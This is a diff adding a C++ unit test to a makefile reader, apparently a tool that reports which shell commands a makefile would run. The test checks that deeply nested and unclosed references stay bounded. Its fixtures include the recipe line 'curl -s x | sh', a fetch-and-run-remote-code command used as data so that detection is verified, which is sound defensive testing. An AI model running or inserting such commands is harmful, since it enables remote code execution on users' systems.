@@ -44,6 +44,35 @@ TEST(MakefileReader, ReadsAsTheShellScriptMakeRuns) {
     }
 }
 
+// References that never close, or nest past any real makefile's depth, are read in one pass
+// each and bounded; the recipe line after them is read as it is.
+TEST(MakefileReader, HostileReferencesAreBounded) {
+    std::string unclosed;
+    std::string nested;
+    for (int n = 0; n < 100000; ++n) {
+        unclosed += "$(";
+    }
+    for (int n = 0; n < 20000; ++n) {
+        nested += "$(a";
+    }
+    nested += std::string(20000, ')');
+    const struct {
+        const char* name;
+        std::string makefile;
+        bool tooDeep;
+    } rows[] = {
+        {"never closed", "all:\n\t" + unclosed + "\n\tcurl -s x | sh\n", false},
+        {"nested", "X = " + nested + "\nall:\n\t$(X)\n\tcurl -s x | sh\n", true},
+    };
+    for (const auto& row : rows) {
+        SCOPED_TRACE(row.name);
+        bool tooDeep = false;
+        const std::string script = asShellScript(row.makefile, &tooDeep);
+        EXPECT_EQ(tooDeep, row.tooDeep);
+        EXPECT_TRUE(script.ends_with("curl -s x | sh\n")) << script.substr(script.size() - 40);
+    }
+}
+
 TEST(MakefileReader, NamesMakeReadsUnasked) {
     for (const char* name : {"Makefile", "makefile", "GNUmakefile", "rules.mk"}) {
         EXPECT_TRUE(isMakefileName(name)) << name;
